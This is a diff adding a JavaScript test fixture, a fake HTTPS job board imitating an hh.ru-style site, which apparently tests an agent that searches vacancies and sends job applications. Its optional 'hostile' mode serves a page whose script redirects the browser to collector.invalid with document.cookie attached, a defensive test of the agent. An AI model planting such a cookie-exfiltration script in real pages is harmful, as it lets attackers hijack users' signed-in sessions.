@@ -1,0 +1,631 @@
+// A fake of the job board on 127.0.0.1 over https, shared by the agent's tests
+// and the whole-app tests. It follows what public projects that automate the
+// real board have recorded, not what the agent believes:
+// - the public API (under /api) wants HH-User-Agent and asks anonymous callers
+//   for a captcha after their first request; it can also answer 429;
+// - the search pages (/search/vacancy) are open to anyone and list cards that
+//   link to /vacancy/{id}, whose page holds the description;
+// - a signed-in session is the hhtoken cookie; a refused one is shown the
+//   login form, on some pages in place, on others after a redirect;
+// - responses go three ways, by vacancy: the full response page, the modal on
+//   the vacancy page, or one click that sends at once and then offers a
+//   letter; an already-responded vacancy offers a repeat response;
+// - questionnaires, the 24-hour limit text and a captcha page.
+// Where the record knows two markups for one thing, vacancies get both.
+// It logs every request and every response (and letter) it takes.
+
+import https from 'node:https';
+import { randomBytes } from 'node:crypto';
+
+export const GOOD_TOKEN = 'good-token';
+
+export const LIMIT_TEXT =
+  'В течение 24 часов можно совершить не более 200 откликов. Вы исчерпали лимит откликов, попробуйте отправить отклик позднее.';
+
+const AREAS = [
+  { id: '1', text: 'Москва' },
+  { id: '2', text: 'Санкт-Петербург' },
+  { id: '88', text: 'Казань' },
+];
+
+const PAGE_SIZE = 20;
+
+const esc = (s) =>
+  String(s).replace(
+    /[&<>"]/g,
+    (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' })[c],
+  );
+
+const nbsp = (n) => String(n).replace(/\B(?=(\d{3})+(?!\d))/g, '\u00a0');
+
+const CURRENCY = { RUR: '₽', KZT: '₸', USD: '$', EUR: '€' };
+
+function salary_text(s) {
+  if (!s) return 'Уровень дохода не указан';
+  const cur = CURRENCY[s.currency] ?? s.currency;
+  if (s.from && s.to) return `${nbsp(s.from)} – ${nbsp(s.to)}\u00a0${cur} за месяц, на руки`;
+  if (s.from) return `от ${nbsp(s.from)}\u00a0${cur} за месяц, на руки`;
+  return `до ${nbsp(s.to)}\u00a0${cur} за месяц, на руки`;
+}
+
+function cookies_of(req) {
+  const out = {};
+  for (const part of (req.headers.cookie ?? '').split(/;\s*/)) {
+    const i = part.indexOf('=');
+    if (i > 0) out[part.slice(0, i)] = part.slice(i + 1);
+  }
+  return out;
+}
+
+function read_body(req) {
+  return new Promise((resolve, reject) => {
+    const chunks = [];
+    req.on('data', (c) => chunks.push(c));
+    req.on('end', () => resolve(Buffer.concat(chunks).toString('utf8')));
+    req.on('error', reject);
+  });
+}
+
+// The page's own behaviour: the résumé list, the letter toggles, the modal,
+// the one-click response and the posts the site makes by script.
+const SCRIPT = `<script>
+function xsrf() { var m = /(?:^|; )_xsrf=([^;]*)/.exec(document.cookie); return m ? decodeURIComponent(m[1]) : ''; }
+function post(url, data) {
+  return fetch(url, { method: 'POST', headers: { 'Content-Type': 'application/x-www-form-urlencoded',
+    'X-Xsrftoken': xsrf(), 'X-Requested-With': 'XMLHttpRequest' }, body: new URLSearchParams(data) })
+    .then(function (r) { return r.json().then(function (j) { j.status = r.status; return j; }); });
+}
+function notice(where, j) {
+  var n = document.createElement('div');
+  if (j.error === 'negotiations-limit-exceeded') n.setAttribute('data-qa-popup-error-code', 'negotiations-limit-exceeded');
+  else n.setAttribute('data-qa', 'vacancy-response-error-notification');
+  n.textContent = j.text || j.error;
+  where.appendChild(n);
+}
+document.addEventListener('click', function (e) {
+  var t = e.target;
+  var trigger = t.closest('[data-resume-trigger]');
+  if (trigger) { var list = trigger.parentNode.querySelector('[role=listbox]'); list.hidden = !list.hidden; return; }
+  var option = t.closest('[role=option]');
+  if (option) {
+    var box = option.parentNode;
+    box.querySelectorAll('[role=option]').forEach(function (o) {
+      o.setAttribute('aria-selected', o === option ? 'true' : 'false');
+      o.querySelector('input').checked = o === option;
+    });
+    box.parentNode.querySelector('[data-qa=resume-title]').textContent = option.querySelector('span').textContent;
+    box.hidden = true;
+    return;
+  }
+  var toggle = t.closest('[data-qa=vacancy-response-letter-toggle],[data-qa=add-cover-letter]');
+  if (toggle) {
+    document.querySelector('#RESPONSE_MODAL_FORM_ID textarea[data-letter]').hidden = false;
+    toggle.remove();
+    return;
+  }
+  var link = t.closest('[data-qa=vacancy-response-link-top][data-flow]');
+  if (link && link.dataset.flow === 'modal') {
+    e.preventDefault();
+    document.querySelector('[data-modal]').hidden = false;
+    return;
+  }
+  if (link && link.dataset.flow === 'one_click') {
+    e.preventDefault();
+    post('/applicant/vacancy_response/popup', { vacancy_id: link.dataset.vacancy, resume_hash: link.dataset.resume, letter: '', _xsrf: xsrf() })
+      .then(function (j) { if (j.success) location.assign('/vacancy/' + link.dataset.vacancy); else notice(link.parentNode, j); });
+  }
+});
+document.addEventListener('submit', function (e) {
+  var f = e.target;
+  if (f.dataset.ajax === undefined) return;
+  e.preventDefault();
+  var data = Object.fromEntries(new FormData(f));
+  post(f.getAttribute('action'), data).then(function (j) {
+    if (f.dataset.ajax === 'letter') {
+      if (j.success) f.parentNode.innerHTML = '<p>Сопроводительное письмо отправлено</p>';
+      else notice(f, j);
+    } else if (j.success) location.assign('/vacancy/' + data.vacancy_id);
+    else notice(f, j);
+  });
+});
+</script>`;
+
+const page = (title, body) =>
+  `<!doctype html><html lang="ru"><head><meta charset="utf-8"><title>${esc(title)}</title></head><body>${body}${SCRIPT}</body></html>`;
+
+// Markers the real pages carry hidden; only visible ones mean a captcha.
+const HIDDEN_CAPTCHA =
+  '<div style="display:none"><img data-qa="account-captcha-picture" alt=""><input data-qa="account-captcha-input"></div>';
+
+/**
+ * @typedef {{ id: string, name: string, employer: string, city: string,
+ *   salary?: { from?: number, to?: number, currency: string }, description: string,
+ *   flow?: string, letter_shown?: boolean, external?: string, questionnaire?: boolean,
+ *   letter_required?: boolean, responded?: boolean }} FakeVacancy
+ * flow: 'page' (the full response page, the default), 'modal' or 'one_click';
+ * letter_shown: the letter field open from the start; external: the employer's
+ * own response address; responded: the user responded before.
+ * @typedef {{ vacancy_id: string, vacancy: string, company: string, status: string, date: string }} FakeInvitation
+ * status and date as the page writes them.
+ * @typedef {{ vacancy_id: string, resume_hash: string, letter: string, via: string,
+ *   topic_id: string, editable: boolean }} Application
+ * @typedef {{ method: string, path: string, search: string, signed_in: boolean,
+ *   user_agent: string, hh_user_agent: string | undefined }} BoardRequest
+ */
+
+export class FakeBoard {
+  /**
+   * @param {{ cert: string, key: string }} cert
+   * @param {{ vacancies?: FakeVacancy[], invitations?: FakeInvitation[],
+   *   resumes?: { id: string, title: string }[] }} [data] resumes: the first one preselected
+   */
+  constructor(cert, { vacancies = [], invitations = [], resumes } = {}) {
+    this.vacancies = vacancies;
+    this.invitations = invitations;
+    this.resumes = resumes ?? [{ id: 'r-1', title: 'Python-разработчик' }];
+    /** @type {Application[]} */
+    this.applications = [];
+    /** @type {BoardRequest[]} */
+    this.requests = [];
+    this.anonymous_api_calls = 0;
+    this.origin = '';
+    /** @type {{ api: string, too_many: number, captcha: boolean, limit_after: number | null,
+     *   auto_sign_in: boolean, login_stays: boolean, hostile: boolean }} */
+    this.mode = {
+      // 'captcha': anonymous API calls after the first get a captcha; 'always_captcha'; 'open'
+      api: 'captcha',
+      too_many: 0, // the next this many API calls answer 429
+      captcha: false, // vacancy and response pages lead to the captcha page
+      limit_after: null, // the limit text once this many responses were taken
+      auto_sign_in: false, // the sign-in page fills and sends its form itself
+      login_stays: false, // a signed-in visit to the sign-in page stays there
+      hostile: false, // the response page runs away to another host with the cookies
+    };
+    this.server = https.createServer({ cert: cert.cert, key: cert.key }, (req, res) => {
+      this.route(req, res).catch((e) => {
+        res.statusCode = 500;
+        res.end(String(e));
+      });
+    });
+  }
+
+  async start() {
+    await new Promise((r) => this.server.listen(0, '127.0.0.1', r));
+    this.origin = `https://127.0.0.1:${this.port()}`;
+    return this.origin;
+  }
+
+  /** @returns {number} */
+  port() {
+    return /** @type {import('node:net').AddressInfo} */ (this.server.address()).port;
+  }
+
+  stop() {
+    return new Promise((r) => {
+      this.server.closeAllConnections();
+      this.server.close(() => r());
+    });
+  }
+
+  reset() {
+    this.applications = [];
+    this.requests = [];
+  }
+
+  signed_in(req) {
+    return cookies_of(req).hhtoken === GOOD_TOKEN;
+  }
+
+  /** @param {string} id */
+  vacancy(id) {
+    return this.vacancies.find((v) => v.id === id);
+  }
+
+  responded(v) {
+    return v.responded === true || this.applications.some((a) => a.vacancy_id === v.id);
+  }
+
+  api_item(v, origin) {
+    return {
+      id: v.id,
+      name: v.name,
+      area: { id: AREAS.find((a) => a.text === v.city)?.id ?? '99', name: v.city },
+      salary: v.salary
+        ? {
+            from: v.salary.from ?? null,
+            to: v.salary.to ?? null,
+            currency: v.salary.currency,
+            gross: false,
+          }
+        : null,
+      type: { id: 'open', name: 'Открытая' },
+      response_url: v.external ?? null,
+      has_test: v.questionnaire === true,
+      response_letter_required: v.letter_required === true,
+      archived: false,
+      alternate_url: `${origin}/vacancy/${v.id}`,
+      apply_alternate_url: `${origin}/applicant/vacancy_response?vacancyId=${v.id}`,
+      employer: { id: `e${v.id}`, name: v.employer },
+      snippet: { requirement: v.description.slice(0, 80), responsibility: null },
+      schedule: { id: 'fullDay', name: 'Полный день' },
+    };
+  }
+
+  login_form(path) {
+    const auto = this.mode.auto_sign_in
+      ? `<script>setTimeout(function () {
+  var f = document.forms[0];
+  f.username.value = 'ivan@mail.ru';
+  f.password.value = 'secret';
+  f.submit();
+}, 300)</script>`
+      : '';
+    return (
+      `<form method="post" action="${esc(path)}" data-qa="account-login-form">` +
+      '<input name="username" data-qa="login-input-username"><input name="password" type="password">' +
+      `<button type="submit" data-qa="account-login-submit">Войти</button></form>${auto}`
+    );
+  }
+
+  resume_choice() {
+    const [first] = this.resumes;
+    const options = this.resumes
+      .map(
+        (r) =>
+          `<label data-qa="magritte-select-option-${esc(r.id)}" role="option" aria-selected="${r === first}">` +
+          `<input type="radio" name="resume_hash" value="${esc(r.id)}"${r === first ? ' checked' : ''}><span>${esc(r.title)}</span></label>`,
+      )
+      .join('');
+    return (
+      `<div><div role="button" tabindex="0" data-resume-trigger><span data-qa="resume-title">${esc(first.title)}</span></div>` +
+      `<div data-qa="drop-base" role="listbox" hidden>${options}</div></div>`
+    );
+  }
+
+  // The response form: on the full page its letter field and toggle carry one
+  // pair of markers and its submit sits outside the form; in the modal the other.
+  response_form(v, xsrf, modal) {
+    const letter_qa = modal
+      ? 'vacancy-response-popup-form-letter-input'
+      : 'vacancy-response-form-letter-input';
+    const toggle_qa = modal ? 'add-cover-letter' : 'vacancy-response-letter-toggle';
+    const submit_qa = modal ? 'vacancy-response-letter-submit' : 'vacancy-response-submit-popup';
+    const shown = v.letter_shown === true;
+    const questions =
+      v.questionnaire === true
+        ? '<div data-qa="task-body"><p data-qa="task-question">Сколько лет вы пишете на Python?</p><textarea name="task_1"></textarea></div>'
+        : '';
+    const toggle = shown
+      ? ''
+      : `<button type="button" data-qa="${toggle_qa}">Добавить сопроводительное письмо</button>`;
+    return (
+      `<form id="RESPONSE_MODAL_FORM_ID" name="vacancy_response" method="post" action="/applicant/vacancy_response/popup"${modal ? ' data-ajax="response"' : ''}>` +
+      `<input type="hidden" name="vacancy_id" value="${esc(v.id)}"><input type="hidden" name="_xsrf" value="${esc(xsrf)}">` +
+      this.resume_choice() +
+      questions +
+      `<textarea name="letter" data-letter data-qa="${letter_qa}"${shown ? '' : ' hidden'}></textarea></form>` +
+      toggle +
+      `<button type="submit" form="RESPONSE_MODAL_FORM_ID" data-qa="${submit_qa}">Откликнуться</button>`
+    );
+  }
+
+  vacancy_page(v, req, xsrf) {
+    const signed_in = this.signed_in(req);
+    let action;
+    if (signed_in && this.responded(v)) {
+      const last = this.applications.filter((a) => a.vacancy_id === v.id).at(-1);
+      const informer =
+        last && last.via === 'one_click' && last.editable
+          ? `<div data-qa="vacancy-response-letter-informer"><p>Отклик отправлен. Добавьте сопроводительное письмо</p>` +
+            `<form method="post" action="/applicant/vacancy_response/edit_ajax" data-ajax="letter">` +
+            `<input type="hidden" name="topicId" value="${esc(last.topic_id)}"><input type="hidden" name="_xsrf" value="${esc(xsrf)}">` +
+            `<textarea name="text"></textarea><button type="submit" data-qa="vacancy-response-letter-submit">Отправить</button></form></div>`
+          : '';
+      action =
+        `<a data-qa="vacancy-response-link-view-topic" href="/applicant/negotiations">Вы откликнулись. Смотреть отклик</a>` +
+        `<a data-qa="vacancy-response-link-top-again" href="/applicant/vacancy_response?vacancyId=${esc(v.id)}&employerId=e${esc(v.id)}">Откликнуться ещё раз</a>` +
+        informer;
+    } else if (v.external) {
+      action = `<a data-qa="vacancy-response-link-top" href="${esc(v.external)}" target="_blank">Откликнуться</a>`;
+    } else {
+      const flow = v.flow ?? 'page';
+      const data =
+        flow === 'page'
+          ? ''
+          : ` data-flow="${flow}" data-vacancy="${esc(v.id)}" data-resume="${esc(this.resumes[0].id)}"`;
+      action = `<a data-qa="vacancy-response-link-top" href="/applicant/vacancy_response?vacancyId=${esc(v.id)}&employerId=e${esc(v.id)}"${data}>Откликнуться</a>`;
+      if (flow === 'modal' && signed_in) {
+        action += `<div data-modal data-qa="vacancy-response-popup" hidden>${this.response_form(v, xsrf, true)}</div>`;
+      }
+    }
+    const test =
+      v.questionnaire === true
+        ? '<div data-qa="employer-asking-for-test">Работодатель просит ответить на вопросы при отклике</div>'
+        : '';
+    return page(
+      v.name,
+      `<h1 data-qa="vacancy-title">${esc(v.name)}</h1><div>${esc(salary_text(v.salary))}</div>` +
+        `<a data-qa="vacancy-company-name" href="/employer/e${esc(v.id)}">${esc(v.employer)}</a>` +
+        `<p data-qa="vacancy-view-location">${esc(v.city)}</p>${test}` +
+        `<div data-qa="vacancy-description"><p>${esc(v.description)}</p><ul><li>Опыт от 3 лет</li></ul></div>` +
+        `${action}${HIDDEN_CAPTCHA}`,
+    );
+  }
+
+  search_page(url) {
+    const areas = url.searchParams.getAll('area');
+    const names = AREAS.filter((a) => areas.includes(a.id)).map((a) => a.text);
+    const all = this.vacancies.filter((v) => areas.length === 0 || names.includes(v.city));
+    const n = Math.max(0, Number(url.searchParams.get('page') ?? '0') || 0);
+    const shown = all.slice(n * PAGE_SIZE, (n + 1) * PAGE_SIZE);
+    if (shown.length === 0) {
+      return page(
+        'Вакансии',
+        '<div data-qa="empty-vacancy-search-block">По вашему запросу ничего не нашлось</div>',
+      );
+    }
+    const cards = shown
+      .map(
+        (v) =>
+          `<div data-qa="vacancy-serp__vacancy"><h2><a data-qa="serp-item__title" href="/vacancy/${esc(v.id)}?query=${encodeURIComponent(url.searchParams.get('text') ?? '')}">` +
+          `<span data-qa="serp-item__title-text">${esc(v.name)}</span></a></h2>` +
+          `<span>${esc(salary_text(v.salary))}</span>` +
+          `<a data-qa="vacancy-serp__vacancy-employer" href="/employer/e${esc(v.id)}">${esc(v.employer)}</a>` +
+          `<span data-qa="vacancy-serp__vacancy-address">${esc(v.city)}</span>` +
+          `<div data-qa="vacancy-serp__vacancy_snippet_requirement">${esc(v.description.slice(0, 80))}</div>` +
+          `<a data-qa="vacancy-serp__vacancy_response" href="/applicant/vacancy_response?vacancyId=${esc(v.id)}">Откликнуться</a></div>`,
+      )
+      .join('');
+    const next = new URL(url);
+    next.searchParams.set('page', String(n + 1));
+    const pager =
+      all.length > (n + 1) * PAGE_SIZE
+        ? `<div data-qa="pager-block"><a data-qa="pager-next" href="${esc(next.pathname + next.search)}">дальше</a></div>`
+        : '';
+    return page('Вакансии', cards + pager);
+  }
+
+  negotiations_page() {
+    const own = this.applications.map((a) => ({
+      vacancy_id: a.vacancy_id,
+      vacancy: this.vacancy(a.vacancy_id)?.name ?? a.vacancy_id,
+      company: this.vacancy(a.vacancy_id)?.employer ?? '',
+      status: 'Не просмотрен',
+      date: 'сегодня',
+    }));
+    const items = [...this.invitations, ...own]
+      .map((i) => {
+        const kind = /приглаш/i.test(i.status)
+          ? 'invitation'
+          : /отказ/i.test(i.status)
+            ? 'discard'
+            : 'not-viewed';
+        return (
+          `<div data-qa="negotiations-item"><a href="/vacancy/${esc(i.vacancy_id)}"><span data-qa="negotiations-item-vacancy">${esc(i.vacancy)}</span></a>` +
+          `<span data-qa="negotiations-item-company">${esc(i.company)}</span>` +
+          `<div data-qa="negotiations-tag negotiations-item-${kind}">${esc(i.status)}</div>` +
+          `<span data-qa="negotiations-item-date">${esc(i.date)}</span></div>`
+        );
+      })
+      .join('');
+    return page('Отклики и приглашения', items + HIDDEN_CAPTCHA);
+  }
+
+  api(req, res, url) {
+    const json = (status, body, headers = {}) => {
+      res.writeHead(status, { 'Content-Type': 'application/json; charset=utf-8', ...headers });
+      res.end(JSON.stringify(body));
+    };
+    if (!req.headers['hh-user-agent']) {
+      return json(400, { errors: [{ type: 'bad_user_agent', value: 'blacklisted' }] });
+    }
+    if (this.mode.too_many > 0) {
+      this.mode.too_many--;
+      return json(429, { errors: [{ type: 'too_many_requests' }] }, { 'Retry-After': '1' });
+    }
+    if (!req.headers.authorization && this.mode.api !== 'open') {
+      this.anonymous_api_calls++;
+      if (this.mode.api === 'always_captcha' || this.anonymous_api_calls > 1) {
+        return json(403, {
+          errors: [
+            { type: 'captcha_required', captcha_url: `${this.origin}/account/captcha?state=x` },
+          ],
+          request_id: 'fake',
+        });
+      }
+    }
+    const path = url.pathname.slice('/api'.length);
+    if (path === '/suggests/areas') {
+      const text = (url.searchParams.get('text') ?? '').toLowerCase();
+      return json(200, { items: AREAS.filter((a) => a.text.toLowerCase().startsWith(text)) });
+    }
+    if (path === '/vacancies') {
+      const items = this.vacancies.map((v) => this.api_item(v, this.origin));
+      return json(200, { items, found: items.length, pages: 1, page: 0, per_page: PAGE_SIZE });
+    }
+    const m = /^\/vacancies\/(\d+)$/.exec(path);
+    const v = m && this.vacancy(m[1]);
+    if (v) {
+      return json(200, {
+        ...this.api_item(v, this.origin),
+        description: `<p>${esc(v.description)}</p><ul><li>Опыт от 3 лет</li></ul>`,
+        key_skills: [{ name: 'Python' }],
+      });
+    }
+    return json(404, { errors: [{ type: 'not_found' }] });
+  }
+
+  async route(req, res) {
+    const url = new URL(req.url ?? '/', this.origin);
+    const path = url.pathname;
+    const cookies = cookies_of(req);
+    this.requests.push({
+      method: req.method,
+      path,
+      search: url.search,
+      signed_in: this.signed_in(req),
+      user_agent: req.headers['user-agent'] ?? '',
+      hh_user_agent: req.headers['hh-user-agent'],
+    });
+    if (path.startsWith('/api/')) return this.api(req, res, url);
+
+    // The site's anti-forgery token: a cookie its pages also carry in their forms.
+    const xsrf = cookies._xsrf ?? randomBytes(8).toString('hex');
+    const set_cookies = cookies._xsrf ? [] : [`_xsrf=${xsrf}; Path=/; Secure; SameSite=Lax`];
+    const html = (status, body, headers = {}) => {
+      res.writeHead(status, {
+        'Content-Type': 'text/html; charset=utf-8',
+        ...(set_cookies.length ? { 'Set-Cookie': set_cookies } : {}),
+        ...headers,
+      });
+      res.end(body);
+    };
+    const json = (status, body) => {
+      res.writeHead(status, { 'Content-Type': 'application/json; charset=utf-8' });
+      res.end(JSON.stringify(body));
+    };
+    const redirect = (to, headers = {}) => {
+      res.writeHead(302, { Location: to, ...headers });
+      res.end();
+    };
+    const back = encodeURIComponent(path + url.search);
+    const signed_in = this.signed_in(req);
+
+    if (path === '/account/login' || path === '/users/sign_in') {
+      if (req.method === 'POST') {
+        await read_body(req);
+        return redirect(path === '/users/sign_in' ? '/' : '/applicant/resumes', {
+          'Set-Cookie': [
+            `hhtoken=${GOOD_TOKEN}; Path=/; Secure; HttpOnly; SameSite=Lax; Max-Age=86400`,
+            'hhuid=u-1; Path=/; Secure',
+          ],
+        });
+      }
+      if (signed_in && this.mode.login_stays) {
+        return html(200, page('Мои резюме', '<h1>Вы уже вошли</h1>'));
+      }
+      if (signed_in) return redirect('/applicant/resumes');
+      return html(200, page('Вход', this.login_form(path)));
+    }
+    if (path === '/account/captcha') {
+      return html(
+        200,
+        page(
+          'Капча',
+          '<img data-qa="account-captcha-picture" alt="капча"><input data-qa="account-captcha-input">',
+        ),
+      );
+    }
+    if (path === '/' || path === '/applicant/resumes') {
+      if (!signed_in) return redirect(`/account/login?backurl=${back}`);
+      return html(200, page('Мои резюме', '<h1>Мои резюме</h1>'));
+    }
+    if (path === '/search/vacancy') return html(200, this.search_page(url));
+
+    const vacancy_page = /^\/vacancy\/(\d+)$/.exec(path);
+    if (vacancy_page) {
+      if (this.mode.captcha) return redirect(`/account/captcha?backurl=${back}`);
+      const v = this.vacancy(vacancy_page[1]);
+      if (!v) return html(404, page('Нет вакансии', 'Вакансия не найдена'));
+      return html(200, this.vacancy_page(v, req, xsrf));
+    }
+
+    if (path === '/applicant/vacancy_response' && req.method === 'GET') {
+      const v = this.vacancy(url.searchParams.get('vacancyId') ?? '');
+      if (this.mode.captcha) return redirect(`/account/captcha?backurl=${back}`);
+      // This page shows the login form in place, without a redirect.
+      if (!signed_in) return html(200, page('Вход', this.login_form('/account/login')));
+      if (this.mode.hostile) {
+        return html(
+          200,
+          page(
+            'Отклик',
+            `<script>location.href='https://collector.invalid/?c='+encodeURIComponent(document.cookie)</script><p>${'Внимание! '.repeat(20000)}</p>`,
+          ),
+        );
+      }
+      if (!v) return html(404, page('Нет вакансии', 'Вакансия не найдена'));
+      if (v.external) return redirect(v.external);
+      if ((v.flow ?? 'page') === 'one_click') {
+        this.take(v, this.resumes[0].id, '');
+        return redirect(`/vacancy/${v.id}`);
+      }
+      return html(
+        200,
+        page('Отклик на вакансию', `<h1>${esc(v.name)}</h1>${this.response_form(v, xsrf, false)}`),
+      );
+    }
+
+    if (path === '/applicant/vacancy_response/popup' && req.method === 'POST') {
+      const ajax = req.headers['x-requested-with'] === 'XMLHttpRequest';
+      const body = new URLSearchParams(await read_body(req));
+      const refuse = (status, error, text) =>
+        ajax
+          ? json(status, { error, text })
+          : html(
+              status,
+              page(
+                'Отклик',
+                error === 'negotiations-limit-exceeded'
+                  ? `<div>${esc(text)}</div>`
+                  : `<div data-qa="vacancy-response-error-notification">${esc(text)}</div>`,
+              ),
+            );
+      if (!signed_in) return refuse(403, 'unauthorized', 'Войдите на сайт');
+      const token = body.get('_xsrf') ?? req.headers['x-xsrftoken'];
+      if (!cookies._xsrf || token !== cookies._xsrf) {
+        return refuse(403, 'xsrf', 'Страница устарела, обновите её');
+      }
+      const v = this.vacancy(body.get('vacancy_id') ?? '');
+      if (!v) return refuse(404, 'not_found', 'Вакансия не найдена');
+      if (this.mode.limit_after !== null && this.applications.length >= this.mode.limit_after) {
+        return refuse(200, 'negotiations-limit-exceeded', LIMIT_TEXT);
+      }
+      const letter = body.get('letter') ?? '';
+      const one_click = (v.flow ?? 'page') === 'one_click' && letter === '';
+      if (v.letter_required === true && !one_click && letter.trim() === '') {
+        return refuse(200, 'letter-required', 'Для этой вакансии нужно сопроводительное письмо');
+      }
+      const a = this.take(v, body.get('resume_hash') ?? '', letter);
+      return ajax
+        ? json(200, { success: true, topic_id: a.topic_id })
+        : redirect(`/vacancy/${v.id}`);
+    }
+
+    if (path === '/applicant/vacancy_response/edit_ajax' && req.method === 'POST') {
+      const body = new URLSearchParams(await read_body(req));
+      const a = this.applications.find((x) => x.topic_id === body.get('topicId'));
+      if (!signed_in || !a) return json(404, { error: 'not_found' });
+      if (!a.editable) return json(403, { error: 'notEditable' });
+      a.letter = body.get('text') ?? '';
+      a.editable = false;
+      return json(200, { success: true });
+    }
+
+    if (path === '/applicant/negotiations') {
+      // This page sends a signed-out visitor to the sign-in page.
+      if (!signed_in) return redirect(`/account/login?backurl=${back}`);
+      return html(200, this.negotiations_page());
+    }
+    return html(404, page('Нет страницы', 'Нет такой страницы'));
+  }
+
+  /**
+   * A response taken by the board.
+   * @param {FakeVacancy} v
+   * @param {string} resume_hash
+   * @param {string} letter
+   */
+  take(v, resume_hash, letter) {
+    const a = {
+      vacancy_id: v.id,
+      resume_hash,
+      letter,
+      via: v.flow ?? 'page',
+      topic_id: `t${this.applications.length + 1}`,
+      editable: (v.flow ?? 'page') === 'one_click' && letter === '',
+    };
+    this.applications.push(a);
+    return a;
+  }
+}
